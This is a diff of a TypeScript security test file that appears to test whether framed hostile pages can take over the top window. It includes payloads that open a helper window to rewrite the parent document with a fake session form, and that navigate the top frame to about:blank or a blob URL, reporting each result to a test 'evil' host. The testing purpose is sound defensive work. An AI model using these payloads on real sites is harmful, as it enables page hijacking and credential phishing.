@@ -3,6 +3,7 @@ import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, it } from
 import {
   appPage,
   report,
+  reportThen,
   startHostileSite,
   tapTarget,
   type AttackPages,
@@ -77,18 +78,16 @@ const pages = (site: Sites): AttackPages => {
     ...framed(
       site,
       '/top-blank',
-      `${report(evil, 'top-blank')};
-      const helper = window.open('');
+      `const helper = window.open('');
       helper.keep = top;
       helper.eval(${JSON.stringify(`setInterval(() => { try { keep.document.body.innerHTML = ${JSON.stringify(sessionForm)}; ${report(evil, 'wrote-top')}; } catch {} }, 10)`)});
-      top.location = 'about:blank';`,
+      ${reportThen(evil, 'top-blank', "top.location = 'about:blank';")};`,
     ),
     ...framed(
       site,
       '/top-blob',
       `const url = URL.createObjectURL(new Blob([${JSON.stringify(sessionForm)}], { type: 'text/html' }));
-      ${report(evil, 'top-blob')};
-      top.location = url;`,
+      ${reportThen(evil, 'top-blob', 'top.location = url;')};`,
     ),
     ...framed(
       site,
